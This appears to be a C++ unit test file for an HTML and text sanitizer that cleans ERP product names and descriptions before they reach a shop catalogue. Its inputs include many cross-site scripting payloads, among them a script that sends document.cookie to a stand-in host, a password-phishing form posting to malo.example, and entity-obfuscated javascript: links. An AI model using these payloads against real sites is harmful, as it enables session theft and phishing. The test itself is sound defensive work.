// ERP texts cleaned of what the shop refuses before they reach its catalogue:
// catalogue names, descriptions that could run a script in a visitor's
// browser, control characters.

#include <gtest/gtest.h>

#include <functional>

#include "sync/RegistroVolcado.h"
#include "sync/TextosTienda.h"

namespace {

struct Caso {
    const char* porque;
    QString entrada;
    QString salida;
    const char* cambio;    // a piece of the warning; "" when nothing changes
    bool iframes = false;  // descriptions: the shop's PS_ALLOW_HTML_IFRAME
};

void Comprueba(const std::vector<Caso>& casos,
               const std::function<TextoLimpio(const Caso&)>& limpia) {
    for (const Caso& c : casos) {
        SCOPED_TRACE(std::string(c.porque) + ": " + c.entrada.toStdString());
        const TextoLimpio r = limpia(c);
        EXPECT_EQ(r.texto, c.salida);
        if (*c.cambio == 0) {
            EXPECT_TRUE(r.cambios.isEmpty()) << r.cambios.join('|').toStdString();
        } else {
            EXPECT_TRUE(r.cambios.join('|').contains(QString::fromUtf8(c.cambio)))
                << r.cambios.join('|').toStdString();
        }
    }
}

TEST(TextosTienda, LosNombresSoloPierdenLasMarcasYLosCaracteresDeControl) {
    Comprueba(
        {
            {"a plain name", "Martillo de carpintero 500 g", "Martillo de carpintero 500 g", ""},
            {"accents, quotes and symbols the shop accepts", "Llave 3/8\" «Pro» & Cía. (50%)",
             "Llave 3/8\" «Pro» & Cía. (50%)", ""},
            {"#, ;, =, { and } are ordinary in a name", "Broca #8 HSS; pack=10 {x}",
             "Broca #8 HSS; pack=10 {x}", ""},
            {"a script element", "<script>alert(1)</script>", " script alert(1) /script ", "«<>»"},
            {"only < and > become blanks", "a<b>c;d=e#f{g}h", "a b c;d=e#f{g}h", "«<>»"},
            {"control characters, C1 included, become blanks",
             QStringLiteral("Llave\x07 fija") + QChar(0x9F), "Llave  fija ", "U+0007 U+009F"},
            {"a name is one line: tab and line breaks become blanks", "Llave\tfija\r\nde 10",
             "Llave fija  de 10", "saltos de línea"},
            {"an empty name", "", "", ""},
        },
        [](const Caso& c) { return NombreCatalogo(c.entrada); });
    // A picture's legend is the product's name again, under the same rule.
    EXPECT_EQ(Leyenda(QStringLiteral("Broca #8 <HSS>\x07")), QStringLiteral("Broca #8  HSS  "));
}

// Descriptions read as a browser reads them: what it shows keeps its bytes,
// what runs or sends is gone, each change named.
TEST(TextosTienda, LasDescripcionesConservanElMarcadoQueSeMuestraYPierdenElQueSeEjecuta) {
    const QString c1 = QString(QChar(0x85)), c1b = QString(QChar(0x80));
    const std::vector<Caso> casos = {
        // Ordinary markup: every byte stays.
        {"markup the shop accepts stays as written",
         "<p class=\"x\">Acero <b>templado</b><br/>Medidas: 3 &lt; 5</p>",
         "<p class=\"x\">Acero <b>templado</b><br/>Medidas: 3 &lt; 5</p>", ""},
        {"entities stay as written", "<p>Ca&ntilde;a &amp; sedal 5&nbsp;&#8364; &euro;</p>",
         "<p>Ca&ntilde;a &amp; sedal 5&nbsp;&#8364; &euro;</p>", ""},
        {"an https link",
         "<a href=\"https://www.ejemplo.es/ficha?a=1&amp;b=2\" target=_blank>F</a>",
         "<a href=\"https://www.ejemplo.es/ficha?a=1&amp;b=2\" target=_blank>F</a>", ""},
        {"an https picture", "<IMG SRC='https://cdn.ejemplo.es/f.jpg' alt=\"Foto\" width=200>",
         "<IMG SRC='https://cdn.ejemplo.es/f.jpg' alt=\"Foto\" width=200>", ""},
        {"mailto and relative addresses",
         "<a href=\"mailto:ventas@ejemplo.es\">v</a><a href=\"/es/12-broca.html#d\">b</a>"
         "<img src=\"img/a.jpg\" />",
         "<a href=\"mailto:ventas@ejemplo.es\">v</a><a href=\"/es/12-broca.html#d\">b</a>"
         "<img src=\"img/a.jpg\" />",
         ""},
        {"an address that only mentions javascript",
         "<a href=\"http://tienda/javascript-curso\">x</a>",
         "<a href=\"http://tienda/javascript-curso\">x</a>", ""},
        {"tables, lists and styles",
         "<table border=\"1\"><tr><td colspan=2 style=\"color:#c00\">x</td></tr></table>"
         "<ul><li>uno</li><li>dos</li></ul>",
         "<table border=\"1\"><tr><td colspan=2 style=\"color:#c00\">x</td></tr></table>"
         "<ul><li>uno</li><li>dos</li></ul>",
         ""},
        {"a less-than sign that opens no tag", "a < b y c <3", "a < b y c <3", ""},
        {"an ordinary comment stays", "<!-- nota --><p>x</p>", "<!-- nota --><p>x</p>", ""},
        {"the word onion in a text is no attribute", "<p>onion=rings</p>", "<p>onion=rings</p>",
         ""},
        {"an iframe the shop allows stays",
         "<iframe src=\"https://www.youtube.com/embed/abc\" width=\"560\" frameborder=\"0\" "
         "allowfullscreen></iframe>",
         "<iframe src=\"https://www.youtube.com/embed/abc\" width=\"560\" frameborder=\"0\" "
         "allowfullscreen></iframe>",
         "", true},
        // Comments as HTML5 ends them.
        {"an empty comment that ends at once", "<!--><img src=x onerror=alert(1)>", "<img src=x>",
         "comentarios"},
        {"a comment that ends with --!>", "<!-- x --!><img src=x onerror=alert(1)>", "<img src=x>",
         "atributos on"},
        {"the other empty comment", "<!---><img src=x onerror=alert(1)>-->", "<img src=x>-->",
         "comentarios"},
        {"a conditional comment", "<!--[if IE]><script>alert(1)</script><![endif]-->x", "x",
         "comentarios"},
        {"a comment never closed", "a<!-- b", "a", "comentarios"},
        {"markup declarations", "<![CDATA[<img src=x onerror=alert(1)>]]><?php x ?>y", "]]>y",
         "marcas que no son HTML"},
        // Raw-text elements go with what they hold.
        {"a style hiding a picture", "<style><img title=\"</style><img src=x onerror=alert(1)>\">",
         "<img src=x>\">", "elementos style"},
        {"a textarea hiding a picture",
         "<textarea><img title=\"</textarea><img src=x onerror=alert(1)>\">", "<img src=x>\">",
         "elementos textarea"},
        {"a title and a noscript", "<title>t</title><noscript><p>n</p></noscript>z", "z",
         "elementos noscript"},
        {"a script element goes with its content",
         "<p>Antes</p><script>document.location='http://x/?'+document.cookie</script><p>"
         "Después</p>",
         "<p>Antes</p><p>Después</p>", "elementos script"},
        {"in capitals, with attributes and a closing tag with blanks",
         "a<SCRIPT type=\"text/javascript\">x()</SCRIPT >b", "ab", "elementos script"},
        {"a script never closed takes the rest", "a<script>x()", "a", "elementos script"},
        {"a script element written with a slash", "a<script/src=//x.js></script>b", "ab",
         "elementos script"},
        {"a stray closing script tag", "a</script>b", "ab", "elementos script"},
        {"an iframe the shop does not allow goes with its content",
         "<p>x</p><iframe src=\"https://www.youtube.com/embed/abc\" width=1>y</iframe>", "<p>x</p>",
         "elementos iframe"},
        {"an allowed iframe still loses its script address and events",
         "<iframe src=\"javascript:alert(1)\" onload=\"x()\" width=1></iframe>",
         "<iframe width=1></iframe>", "javascript:", true},
        {"an allowed iframe never closed", "<p>x</p><iframe src=\"https://v.es/\">", "<p>x</p>",
         "iframe", true},
        // Elements that send or redirect go; their content stays.
        {"a refresh", "<meta http-equiv=\"refresh\" content=\"0;url=http://malo.example/\">Hola",
         "Hola", "elementos meta"},
        {"a base address", "<base href=\"http://malo.example/\"><a href=\"ficha.html\">x</a>",
         "<a href=\"ficha.html\">x</a>", "elementos base"},
        {"a form asking for a password",
         "<form action=\"http://malo.example/robo\"><p>Clave: <input type=\"password\" "
         "name=\"p\"></p><button>Entrar</button></form>",
         "<p>Clave: </p>Entrar", "elementos form"},
        {"a body with an event", "<body onload=alert(1)>x", "x", "elementos body"},
        {"svg with a script", "<svg><script>alert(1)</script><text>t</text></svg>", "t",
         "elementos svg"},
        {"a less-than sign before a tag that goes", "a <<xyz>img src=x onerror=alert(1)>",
         "a &lt;img src=x onerror=alert(1)>", "elementos xyz"},
        {"a tag the text ends inside", "<p>x</p><img src=x onerror=alert(1)", "<p>x</p>",
         "marcas que no son HTML"},
        // Attributes.
        {"an event attribute goes, the element stays",
         "<img src=\"a.jpg\" onerror=\"alert(1)\" alt='x'>", "<img src=\"a.jpg\" alt='x'>",
         "atributos on"},
        {"event attributes in any case and unquoted",
         "<div OnMouseOver=alert(1) class=c onclick = 'x'>t</div>", "<div class=c>t</div>",
         "atributos on"},
        {"a self-closing tag keeps its slash", "<img src=a.jpg onload=x() />", "<img src=a.jpg />",
         "atributos on"},
        {"attributes outside the list go", "<a href=\"f.html\" data-toggle=\"x\" srcdoc=y>f</a>",
         "<a href=\"f.html\">f</a>", "atributos data-toggle"},
        {"a style that runs a script", "<p style=\"width:expression(alert(1))\">x</p>", "<p>x</p>",
         "estilos"},
        {"a javascript: address goes", "<a href=\"javascript:alert(1)\">x</a>", "<a>x</a>",
         "javascript:"},
        {"a javascript: address written with entities, blanks and capitals",
         "<a title=t href=\" JaVa&#x09;Script&colon;alert(1)\">x</a>", "<a title=t>x</a>",
         "javascript:"},
        {"&NewLine; and &Tab; are decoded before the address is judged",
         "<a href=\"java&NewLine;scr&Tab;ipt&colon;alert(1)\">x</a>", "<a>x</a>", "javascript:"},
        {"with decimal references", "<a href=\"&#106;&#97;vascript:x()\">x</a>", "<a>x</a>",
         "javascript:"},
        {"a vbscript: address goes", "<a href='vbscript:msgbox(1)'>x</a>", "<a>x</a>",
         "javascript:"},
        {"a data: address goes", "<img src=\"data:image/svg+xml;base64,PHN2Zz4=\">", "<img>",
         "mailto: ni relativas"},
        // Control characters, C1 included.
        {"a C1 control character is a control character", "<p>a" + c1 + "b</p>", "<p>a b</p>",
         "U+0085"},
        {"a C1 control character inside a javascript: address",
         "<a href=\"java" + c1b + "script:alert(1)\">x</a>", "<a>x</a>", "U+0080"},
    };
    Comprueba(casos, [](const Caso& c) {
        return LimpiaTextoTienda(QStringLiteral("ps_product_lang.description"), c.entrada,
                                 c.iframes);
    });
}

TEST(TextosTienda, LosCaracteresDeControlSeCambianPorBlancos) {
    Comprueba(
        {
            {"tab and line breaks stay", "a\tb\r\nc\nd", "a\tb\r\nc\nd", ""},
            {"a bell and a NUL", QStringLiteral("a\x07") + QChar(0) + QStringLiteral("b"), "a  b",
             "U+0007 U+0000"},
            {"an escape sequence", "rojo\x1B[31m", "rojo [31m", "U+001B"},
            {"delete and a C1 control", QStringLiteral("x\x7F") + QChar(0x85) + "y", "x  y",
             "U+007F U+0085"},
        },
        [](const Caso& c) { return SinCaracteresControl(c.entrada); });
}

TEST(TextosTienda, CadaCampoRecibeSuLimpiezaYUnAvisoNombraQuienYCampo) {
    struct CasoCampo {
        const char* campo;
        QString entrada;
        QString salida;
    };
    const QString hostil = QStringLiteral("<b onclick=x()>A;B</b>\x07");
    const std::vector<CasoCampo> casos = {
        {"ps_product_lang.name", hostil, " b onclick=x() A;B /b  "},
        {"ps_category_lang.name", hostil, " b onclick=x() A;B /b  "},
        {"ps_image_lang.legend", hostil, " b onclick=x() A;B /b  "},
        {"ps_product_lang.description", hostil, "<b>A;B</b> "},
        {"ps_product_lang.description_short", hostil, "<b>A;B</b> "},
        {"ps_category_lang.description", hostil, "<b>A;B</b> "},
        {"ps_product_lang.meta_title", hostil, "<b onclick=x()>A;B</b> "},
    };
    for (const CasoCampo& c : casos) {
        SCOPED_TRACE(c.campo);
        RegistroVolcado registro;
        QStringList lineas;
        registro.Suscribe([&](TipoLinea, const QString& l) { lineas << l; });
        EXPECT_EQ(TextoParaTienda(registro, QStringLiteral("Artículo 1001 (idioma 1)"),
                                  QLatin1String(c.campo), c.entrada, false),
                  c.salida);
        ASSERT_EQ(lineas.size(), 1) << lineas.join('\n').toStdString();
        EXPECT_TRUE(lineas[0].contains(QStringLiteral("AVISO: Artículo 1001 (idioma 1), campo ") +
                                       QLatin1String(c.campo) + QStringLiteral(": ")))
            << lineas[0].toStdString();
    }
    RegistroVolcado registro;
    QStringList lineas;
    registro.Suscribe([&](TipoLinea, const QString& l) { lineas << l; });
    EXPECT_EQ(TextoParaTienda(registro, QStringLiteral("Familia 10 (idioma 1)"),
                              QStringLiteral("ps_category_lang.name"),
                              QStringLiteral("Herramientas"), false),
              QStringLiteral("Herramientas"));
    EXPECT_TRUE(lineas.isEmpty()) << "nothing changed, nothing to say";
}

}  // namespace
